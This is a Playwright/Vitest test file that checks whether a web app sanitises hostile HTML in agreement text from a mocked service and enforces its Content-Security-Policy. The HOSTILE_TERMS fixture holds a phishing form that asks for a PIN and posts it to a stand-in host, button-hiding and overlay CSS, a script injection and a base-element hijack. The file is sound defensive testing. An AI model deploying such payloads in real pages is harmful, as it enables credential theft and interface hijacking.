/*
 * Puts markup with styles, a form, a script, a base element and an outbound link into the
 * agreement text shown in a dialog, and checks that the surrounding app keeps its look, its
 * buttons and its address. withTerms has to run before openApp, so that the altered reply is in
 * place when the page asks for it. A further test reads the page's Content-Security-Policy and
 * tries an inline script against it.
 */
import { describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { api, ok } from '../mocks/reply';
import { agreements } from '../mocks/wallet';
import { HOSTILE_MARKUP_REFUSALS, openApp, setupFlows, shot, signedInStore } from './harness';

const flow = setupFlows();

/** Terms as a hostile service could write them: hide the buttons, blur the app, ask for the PIN, lead away. */
const HOSTILE_TERMS =
  '<p>条款正文</p>' +
  '<style>button{display:none}#root{filter:blur(6px)}</style>' +
  '<form action="https://elsewhere.example.com/steal"><input name="pin" placeholder="请输入流通密码以继续"><button>提交</button></form>' +
  '<p style="position:fixed;inset:0;background:#000">遮罩</p>' +
  '<a href="https://elsewhere.example.com/away" target="_top">查看详情</a>' +
  '<svg><script>window.__pwned = 1</script></svg><base href="https://elsewhere.example.com/">';

const route = (p: Page) => p.locator('[data-route]');

async function onRoute(p: Page, name: string): Promise<void> {
  // Takes the last data-route element in document order, and polls because the screen may still be
  // changing.
  await expect.poll(() => route(p).last().getAttribute('data-route'), { timeout: 20_000 }).toBe(name);
}

function withTerms(title: string): void {
  // The title must equal one in agreements exactly. The reply keeps that entry's other fields and
  // replaces only its content.
  const terms = agreements.find((item) => item.title === title)!;
  flow.use(api('/app/user/getAgreementListByType', () => ok([{ ...terms, content: HOSTILE_TERMS }])));
  flow.expectRefusals(HOSTILE_MARKUP_REFUSALS);
}

describe('hostile HTML from the service', () => {
  // title picks the sample agreement and heading is the dialog's accessible name; they differ in
  // the first row. key is the stored flag expected after accepting.
  it.each([
    ['/StarCoinPage', '星币及相关功能使用条款', '星币功能使用条款', 'appFirstOpenStarCoin'],
    ['/MyDiamondPage', '钻石充值服务协议', '钻石充值服务协议', 'appFirstOpenDiamond'],
  ])('%s: the terms keep both buttons and no input, and their link leaves the app where it is', async (name, title, heading, key) => {
    const p = flow.page;
    withTerms(title);
    await openApp(p, { store: signedInStore(), path: `#${name}` });
    await onRoute(p, name);
    const dialog = p.getByRole('dialog', { name: heading });
    // The counts below do not wait, so zero would mean nothing before the terms have been
    // rendered.
    await dialog.getByText('条款正文').waitFor();
    await shot(p, `hostile-terms-${key}`);

    await expect.poll(() => dialog.getByRole('button', { name: '同意并继续' }).isVisible()).toBe(true);
    await expect.poll(() => dialog.getByRole('button', { name: '返回' }).isVisible()).toBe(true);
    // Covers the whole page, not just the dialog. Style elements with data-vite-dev-id are left
    // out because Vite's dev server adds those for the app's own styles.
    expect(await p.locator('input, form, style:not([data-vite-dev-id]), [style*="fixed"]').count()).toBe(0);
    expect(await p.getByPlaceholder('请输入流通密码以继续').count()).toBe(0);
    expect(await p.locator('base').count()).toBe(0);
    expect(await p.evaluate(() => getComputedStyle(document.getElementById('root')!).filter)).toBe('none');
    expect(await p.evaluate(() => (window as { __pwned?: number }).__pwned)).toBeUndefined();

    // The link opens a page of its own outside the app; the app, its screen and the dialog stay.
    const appAddress = p.url();
    // The wait for the new page starts before the click; started afterwards, it could miss the
    // event.
    const [opened] = await Promise.all([flow.context.waitForEvent('page'), dialog.getByRole('link', { name: '查看详情' }).click()]);
    // The suite lets no request out: the new page's load of the other host is what shows it went there.
    await expect.poll(() => flow.blocked).toContain('https://elsewhere.example.com/away');
    await opened.close();
    expect(p.url()).toBe(appAddress);
    await onRoute(p, name);
    await dialog.getByRole('button', { name: '同意并继续' }).click();
    // The stored value is JSON, so the string is expected with its quotes: "true", six characters.
    await expect.poll(() => p.evaluate((k) => localStorage.getItem(`CapacitorStorage.${k}`), key)).toBe(JSON.stringify('true'));
    await onRoute(p, name);
    expect(flow.pageErrors).toEqual([]);
    expect(flow.unhandled).toEqual([]);
  });

  it('the built app carries its Content-Security-Policy: scripts from the app only', async () => {
    const p = flow.page;
    await openApp(p, { store: { appFirstLaunch: 'true' } });
    const policy = await p.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    // The semicolon straight after 'self' matters: a policy with a further source, such as
    // script-src 'self' 'unsafe-inline';, would not match.
    expect(policy).toMatch(/script-src 'self';/);
    expect(policy).toMatch(/style-src 'self';/);
    expect(policy).toMatch(/object-src 'none'/);
    // An inline script slipped into the page does not run.
    const ran = await p.evaluate(async () => {
      const script = document.createElement('script');
      script.textContent = 'window.__inline = 1';
      document.body.append(script);
      await new Promise((resolve) => setTimeout(resolve, 50));
      return (window as { __inline?: number }).__inline;
    });
    expect(ran).toBeUndefined();
    flow.expectRefusals(/^Executing inline script/);
  });
});
